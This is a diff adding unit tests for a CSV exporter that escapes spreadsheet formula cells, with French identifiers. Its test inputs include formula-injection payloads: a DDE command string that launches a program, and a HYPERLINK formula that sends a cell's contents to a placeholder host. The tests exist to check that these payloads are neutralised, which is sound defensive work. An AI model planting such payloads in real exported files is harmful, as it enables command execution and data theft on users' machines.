@@ -38,6 +38,46 @@ describe.each([
   });
 });
 
+// Cells a spreadsheet would run as formulas: written after an apostrophe, read back as typed. The file
+// goes through export, line cutting, cell parsing and record reading, as a real round trip does.
+describe('formula cells', () => {
+  const designation = provisions.champs.find((c) => c.cle === 'designation')!;
+  const prix = provisions.champs.find((c) => c.cle === 'prix_unitaire')!;
+  it.each([
+    { cas: 'command', texte: "+41+cmd|' /C calc'!A0", cellule: "'+41+cmd|' /C calc'!A0" },
+    { cas: 'link', texte: '=HYPERLINK("http://x.example/?"&A1;"clic")', cellule: '"\'=HYPERLINK(""http://x.example/?""&A1;""clic"")"' },
+    { cas: 'minus', texte: '-2+3+cmd|x', cellule: "'-2+3+cmd|x" },
+    { cas: 'at sign', texte: '@SUM(1+1)*cmd', cellule: "'@SUM(1+1)*cmd" },
+    { cas: 'tab', texte: '\t=1+1', cellule: "'\t=1+1" },
+    { cas: 'carriage return', texte: '\r=1+1', cellule: '"\'\r=1+1"' },
+    { cas: 'an apostrophe already', texte: "'=1+1", cellule: "''=1+1" },
+    { cas: 'plain apostrophe text', texte: "'Aïcha", cellule: "''Aïcha" },
+    { cas: 'a negative amount typed as text', texte: '-1500', cellule: "'-1500" },
+    { cas: 'formula sign later on', texte: 'Riz = 2 sacs', cellule: 'Riz = 2 sacs' },
+  ])('$cas', ({ texte, cellule }) => {
+    expect(echapperCellule(texte)).toBe(cellule);
+    const ecrit = texteCsv(provisions, [{ designation: texte }]).slice(BOM.length);
+    expect(ecrit.split('\r\n')[1].split(';')[provisions.champs.indexOf(designation)]).toBe(cellule.split(';')[0]);
+    const { lignes, separateur, colonnes } = lireEntete(provisions, ecrit);
+    const cellules = analyserLigne(lignes[1], separateur);
+    expect(enregistrementDepuisLigne(provisions, colonnes, cellules, maintenant).designation).toBe(texte);
+  });
+
+  it('keeps a negative number bare, and reads it back as a number either way', () => {
+    expect(echapperCellule(-1500)).toBe('-1500');
+    const { colonnes } = lireEntete(provisions, 'Prix unitaire;Produit / Denrée');
+    expect(colonnes[0]).toBe(prix);
+    for (const cellule of ['-1500', "'-1500"]) {
+      expect(enregistrementDepuisLigne(provisions, colonnes, [cellule, 'x'], maintenant).prix_unitaire).toBe(-1500);
+    }
+  });
+
+  it('leaves a hand-made apostrophe alone when no formula sign follows', () => {
+    const { colonnes } = lireEntete(provisions, 'Produit / Denrée');
+    expect(enregistrementDepuisLigne(provisions, colonnes, ["'Aïcha"], maintenant).designation).toBe("'Aïcha");
+  });
+});
+
 describe('line parsing', () => {
   it.each([
     { cas: 'spaces trimmed, inside quotes too', ligne: '  a ;"  b  " ; c', sep: ';', cellules: ['a', 'b', 'c'] },
